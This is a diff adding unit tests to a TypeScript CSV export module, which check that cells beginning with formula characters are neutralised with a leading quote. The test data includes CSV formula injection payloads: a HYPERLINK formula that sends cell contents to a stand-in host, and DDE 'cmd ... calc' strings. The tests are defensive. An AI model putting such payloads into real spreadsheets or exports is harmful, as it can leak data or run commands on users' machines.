@@ -1,5 +1,5 @@
 import type { Client, Reponse, Sale } from '../backend/records';
-import { CsvFormat, CsvWriter, columnPositions, connectsCsv, connectsFormat, quote, readCsv, readRows, salesCsv, salesFormat, shortLocalDate } from './csv';
+import { CsvFormat, CsvWriter, columnPositions, connectsCsv, connectsFormat, inertText, quote, readCsv, readRows, salesCsv, salesFormat, shortLocalDate } from './csv';
 
 const fr = shortLocalDate('fr-FR', 'UTC');
 
@@ -103,6 +103,50 @@ describe('reading a file back', () => {
     ['a\nb', '"a\nb"'],
   ])('quotes %j as %j', (cell, written) => {
     expect(quote(cell)).toBe(written);
+  });
+});
+
+describe('text that a spreadsheet would run as a formula', () => {
+  it.each([
+    ['=HYPERLINK("http://x.example/?d="&A1;"Voir")', `'=HYPERLINK("http://x.example/?d="&A1;"Voir")`],
+    ['+cmd|\' /C calc\'!A0', `'+cmd|' /C calc'!A0`],
+    ['-2+3+cmd|\' /C calc\'!A0', `'-2+3+cmd|' /C calc'!A0`],
+    ['@SUM(A1:A9)', `'@SUM(A1:A9)`],
+    ['\t=1+1', `'\t=1+1`],
+    ['\r=1+1', `'\r=1+1`],
+    ['-', `'-`],
+    // Plain numbers run nothing: as typed.
+    ['-3', '-3'],
+    ['-3.86', '-3.86'],
+    ['-3,86', '-3,86'],
+    ['+237690000001', '+237690000001'],
+    // Nothing else changes: a formula sign further in, a quote already first, empty.
+    ['Mbarga = chef', 'Mbarga = chef'],
+    ['Français\n=1+1', 'Français\n=1+1'],
+    ["'=1", "'=1"],
+    ['', ''],
+  ])('%j is written %j', (typed, written) => {
+    expect(inertText(typed)).toBe(written);
+  });
+
+  it('is written after a quote wherever people typed it, and the numbers and dates of the file stay', () => {
+    const clients: Client[] = [
+      {
+        User: { Name: '@Awa' },
+        CreatedDate: '2020-03-05T10:15:00.000Z',
+        Reponses: [text(3, '=Nom', '=HYPERLINK("http://x.example";"Voir")'), text(4, 'Position', '-3.86'), choices(12, 'Langues', ['+Ewondo', 'Français'])],
+        Sales: [sale('-Savon', -2)],
+      },
+    ];
+    expect(connectsCsv(clients, fr)).toBe(
+      `"No. ";"Auteur";"Date";"'=Nom";"Position";"Langues";"Ventes"\n` +
+        `"1";"'@Awa";"05/03/2020";"'=HYPERLINK(""http://x.example"";""Voir"")";"-3.86";"'+Ewondo\nFrançais";"";"'-Savon";"-2"\n`,
+    );
+    expect(salesCsv([{ ...sale('=Savon', -2), User: { Name: '+Paul' }, CreatedDate: '2020-02-29T08:00:00Z' }], fr)).toBe(
+      `No. ;Produit;Quantité;Vendeur;Date\n"1";"'=Savon";"-2";"'+Paul";"29/02/2020"\n`,
+    );
+    // Read back, the cell keeps its quote: the table on the screen shows what the file holds.
+    expect(readCsv(connectsCsv(clients, fr)).csvData[0][3]).toBe(`'=HYPERLINK("http://x.example";"Voir")`);
   });
 });
 
